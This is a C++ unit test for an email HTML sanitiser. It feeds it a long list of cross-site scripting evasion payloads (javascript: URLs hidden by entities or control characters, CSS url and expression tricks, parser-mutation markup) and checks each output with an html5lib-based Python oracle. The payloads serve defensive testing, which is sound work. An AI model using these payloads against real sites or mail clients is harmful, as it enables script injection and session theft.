// Filter-evasion, CSS and mutation cases: each output is parsed by an HTML5
// parser (python3 html5lib) the way a browser would, and the tree it builds
// must hold nothing that can run script, submit, frame, re-base links or,
// with blocking on, fetch a remote resource.
#include "EMMimeHtml.h"

#include <string>

#include <gtest/gtest.h>

#include "ZTestSupport.h"
#include <nlohmann/json.hpp>

namespace {

// Each entry is a whole input of its own, and its position is the number printed when something
// gets through. They range from script URLs disguised by case, references or control characters,
// through CSS that names a resource indirectly, to markup that parsers read differently by
// context. In the noscript entry, for instance, the img is attribute text to one reading and a
// live element to another, because "</noscript>" may end the element in the middle of the title.
const char* const kAttacks[] = {
    "<SCRIPT SRC=http://xss.example/xss.js></SCRIPT>",
    "<IMG SRC=\"javascript:alert('XSS');\">",
    "<IMG SRC=javascript:alert(&quot;XSS&quot;)>",
    "<IMG SRC=`javascript:alert(\"RSnake says, 'XSS'\")`>",
    "<a onmouseover=\"alert(document.cookie)\">xxs link</a>",
    "<IMG \"\"\"><SCRIPT>alert(\"XSS\")</SCRIPT>\">",
    "<IMG SRC=# onmouseover=\"alert('xxs')\">",
    "<IMG SRC=/ onerror=\"alert(String.fromCharCode(88,83,83))\"></img>",
    "<img src=x onerror=\"&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114"
    "&#0000105&#0000112&#0000116&#0000058&#0000097&#0000108&#0000101&#0000114&#0000116\">",
    "<IMG SRC=&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;&#97;&#108;>",
    "<a href=\"&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A&#x61\">x</a>",
    "<a href=\"&#0000000106avascript:alert(1)\">x</a>",
    "<a href=\"jav&#x09;ascript:alert('XSS');\">x</a>",
    "<a href=\"jav&#x0A;ascript:alert('XSS');\">x</a>",
    "<a href=\" &#14;  javascript:alert('XSS');\">x</a>",
    "<a href=\"java\x01script:alert(1)\">x</a>",
    "<a href=\"javascript&colon;alert(1)\">x</a>",
    "<a href=\"https&colon//ok/\">x</a>",
    "<SCRIPT/XSS SRC=\"http://xss.example/xss.js\"></SCRIPT>",
    "<BODY onload!#$%&()*~+-_.,:;?@[/|\\]^`=alert(\"XSS\")>",
    "<<SCRIPT>alert(\"XSS\");//\\<</SCRIPT>",
    "<SCRIPT SRC=http://xss.example/xss.js?< B >",
    "<IMG SRC=\"`('XSS')\"`",
    "</TITLE><SCRIPT>alert(\"XSS\");</SCRIPT>",
    "<INPUT TYPE=\"IMAGE\" SRC=\"javascript:alert('XSS');\">",
    "<BODY BACKGROUND=\"javascript:alert('XSS')\">",
    "<IMG DYNSRC=\"javascript:alert('XSS')\" LOWSRC=\"http://t/x\">",
    "<STYLE>li {list-style-image: url(\"javascript:alert('XSS')\");}</STYLE><UL><LI>XSS</br>",
    "<svg/onload=alert('XSS')>",
    "<BR SIZE=\"&{alert('XSS')}\">",
    "<LINK REL=\"stylesheet\" HREF=\"http://xss.example/xss.css\">",
    "<STYLE>@import'http://xss.example/xss.css';</STYLE>",
    "<META HTTP-EQUIV=\"Link\" Content=\"<http://xss.example/xss.css>; REL=stylesheet\">",
    "<META HTTP-EQUIV=\"refresh\" CONTENT=\"0;url=javascript:alert('XSS');\">",
    "<IFRAME SRC=\"javascript:alert('XSS');\"></IFRAME>",
    "<FRAMESET><FRAME SRC=\"javascript:alert('XSS');\"></FRAMESET>",
    "<TABLE BACKGROUND=\"javascript:alert('XSS')\"><TD BACKGROUND=\"http://t/bg\">",
    "<DIV STYLE=\"background-image: url(javascript:alert('XSS'))\">",
    "<DIV STYLE=\"background-image:\\0075\\0072\\006C\\0028'\\006a\\0061\\0076\\0061\">",
    "<DIV STYLE=\"width: expression(alert('XSS'));\">",
    "<div style=\"background:u&#114;l(http://t/y.png)\">",
    "<div style=\"background:&#117;rl(http://t/y.png)\">",
    "<div style=\"background-image:image-set('https://t/x.png' 1x)\">",
    "<div style=\"background:-webkit-image-set(&quot;https://t/x.png&quot; 1x)\">",
    "<div style=\"background:image(&quot;//t/x.png&quot;)\">",
    "<div style=\"color:red;background:URL (x)\">",
    "<div style=\"color:red;background:u\\rl(//t/x)\">",
    "<p style=\"behavior:url(x.htc);-moz-binding:url(x)\">",
    "<p style=\"color:red&#59;background:url(//t/x)\">",
    "<p style=\"font-family:'a';background:url(&quot;//t/x&quot;)\">",
    "<BASE HREF=\"javascript:alert('XSS');//\">",
    "<OBJECT TYPE=\"text/x-scriptlet\" DATA=\"http://xss.example/scriptlet.html\"></OBJECT>",
    "<EMBED SRC=\"data:image/svg+xml;base64,PHN2Zz4=\" type=\"image/svg+xml\">",
    "<form action=\"https://t/\"><button formaction=javascript:alert(1)>x</button></form>",
    "<a href=\"data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==\">x</a>",
    "<img src=\"data:text/html,<script>alert(1)</script>\">",
    "<a href=\"vbscript:msgbox(1)\">x</a>",
    "<a href=\"https://ok/\" onclick=alert(1)>x</a>",
    "<noscript><p title=\"</noscript><img src=x onerror=alert(1)>\">",
    "<svg><style><img src=x onerror=alert(1)></style></svg>",
    "<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>",
    "<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>",
    "<noembed><img title=\"</noembed><img src=x onerror=alert(1)>\"></noembed>",
    "<xmp><p title=\"</xmp><img src=x onerror=alert(1)>\">",
    "<plaintext><p>x</p>",
    "<a title=\"a&#x22; onmouseover=alert(1) x=\">t</a>",
    "<p title='x\" onmouseover=\"alert(1)'>t</p>",
    "<img src=\"cid:x&quot; onerror=&quot;alert(1)\">",
    "<a href=\"https://ok/&quot; onclick=&quot;alert(1)\">x</a>",
    "<a href='https://ok/\"onclick=\"alert(1)'>x</a>",
    "<img src=\"http://t/x.png\" src=\"https://t/y.png\">",
    "<img srcset=\"https://t/a.png 1x\"><picture><source srcset=//t/b></picture>",
    "<img src=\"\\\\t.example\\x.png\"><img src=\"https:\\\\t.example/x.png\">",
    "<img src=\"HTTP://T/X\"><img src=\" &#104;ttps://t/x\"><img src=\"&#x2F;/t/x\">",
    "<video poster=//t/p><audio src=http://t/a></audio></video>",
    "<!--><script>alert(1)</script>-->",
    "<!----><img src=x onerror=alert(1)>",
    "<? ><script>alert(1)</script> ?>",
    "<![CDATA[><script>alert(1)</script>]]>",
    "<scr<script>ipt>alert(1)</scr</script>ipt>",
    "<script>alert(1)</script foo><img src=x onerror=alert(1)>",
    "<textarea><img src=x onerror=alert(1)></textarea>",
    "<template><img src=x onerror=alert(1)></template>",
    "<a href=javascript:alert(1)//https://ok/>x</a>",
    "<a href=\"https://ok/\" style=\"position:fixed;top:0\">x</a>",
    "<img src=x:alert(1) onerror=eval(src)>",
    "<isindex type=image src=1 onerror=alert(1)>",
    "<details open ontoggle=alert(1)>",
    "<marquee onstart=alert(1)>x</marquee>",
    "<object data=\"javascript:alert(1)\">",
    "<a href=\"\xE2\x80\x8Bjavascript:alert(1)\">x</a>",
    "<p>unterminated <img src=\"http://t/x",
    "<div id=\"x\" name=\"cookie\" class=c>shadowing</div>",
};

// Walks html5lib's tree of each output and prints one line per problem.
const char* const kOracle = R"PY(
import json, re, sys, html5lib
cases = json.load(sys.stdin)
TAGS = {"p","div","span","b","strong","i","em","u","s","blockquote","pre","code","ul",
        "ol","li","table","thead","tbody","tr","th","td","a","h1","h2","h3","h4","h5",
        "h6","br","hr","img","html","head","body"}
COMMON = {"style","title","align","valign","bgcolor","color","width","height","border",
          "cellpadding","cellspacing"}
EXTRA = {"a": {"href","rel","target"}, "img": {"src","alt","data-blocked-src"},
         "td": {"colspan","rowspan"}, "th": {"colspan","rowspan"}}
IMAGE = re.compile(r"(cid:|data:image/(png|jpeg|jpg|gif|webp|bmp);base64,)", re.I)
CSS_BAD = re.compile(r"url|image|expression|script|behavior|binding|@|\\|//", re.I)
def strip_url(v):
    return re.sub(r"[\t\n\r]", "", v.strip("\x00\x01\x02\x03\x04\x05\x06\x07\x08\t\n\x0b\x0c\r"
                  "\x0e\x0f\x10\x11\x12\x13\x14\x15\x16\x17\x18\x19\x1a\x1b\x1c\x1d\x1e\x1f "))
for case in cases:
    out, block = case["out"], case["block"]
    doc = html5lib.parse(out, namespaceHTMLElements=False)
    for el in doc.iter():
        if not isinstance(el.tag, str):
            print(case["i"], "comment or PI in output"); continue
        if el.tag not in TAGS:
            print(case["i"], "element", el.tag)
        for name, value in el.attrib.items():
            if name not in COMMON | EXTRA.get(el.tag, set()):
                print(case["i"], "attribute", el.tag, name); continue
            url = strip_url(value)
            if name == "href" and not re.match(r"(https?://|mailto:)", url, re.I):
                print(case["i"], "href", repr(value))
            if name == "src":
                remote = re.match(r"https?://", url, re.I)
                if not (IMAGE.match(url) or (remote and not block)):
                    print(case["i"], "src", repr(value))
            if name == "style" and CSS_BAD.search(value):
                print(case["i"], "style", repr(value))
)PY";

// Judges the output by the tree a parser builds from it and not by searching its text, so harmless
// leftovers such as "alert(1)" as plain text are no failure. The sanitiser runs in this process
// and all outputs are then checked in one Python run.
TEST(EMMimeSanitizeHtml, AdversarialInputsParseSafe) {
    // Gathers all outputs first, because starting an interpreter and loading html5lib for each
    // case would be far slower than passing one array through stdin.
    nlohmann::json cases = nlohmann::json::array();
    // Numbers the inputs, not the cases, so both blocking modes of an input share a number. A line
    // "4 attribute a onmouseover" would point to kAttacks[4], the "xxs link" anchor, without
    // saying which mode produced it.
    int i = 0;
    for (const char* attack : kAttacks) {
        for (bool block : {true, false}) {
            // The count of blocked images is not wanted here, hence the null; the fidelity tests
            // are the ones that check it.
            ZString out = EMMime::SanitizeHtml(attack, block, nullptr);
            // The mode travels with the output because the Python side needs it to judge remote
            // images. The text is copied into a std::string, so the case no longer depends on the
            // ZString, which ends with this pass of the loop.
            cases.push_back({{"i", i}, {"block", block}, {"out", std::string(out.CStr())}});
        }
        // Advanced after both modes are done; moving it into the inner loop would break the match
        // between printed numbers and array positions.
        ++i;
    }
    // Starts as a failure, so a run that never sets the code cannot be taken for a success.
    int exitCode = -1;
    std::string problems = ztest::RunPython(kOracle, cases.dump(), &exitCode);
    // Has to come before the check of the text: a script that dies at its import prints no
    // problems, and its empty output would look like a pass. Findings themselves do not change the
    // exit code.
    ASSERT_EQ(exitCode, 0) << "python3-html5lib missing?";
    // The script goes on after a finding, so a failure here lists the problems of all inputs at
    // once and not just the first.
    EXPECT_EQ(problems, "");
}

} // namespace
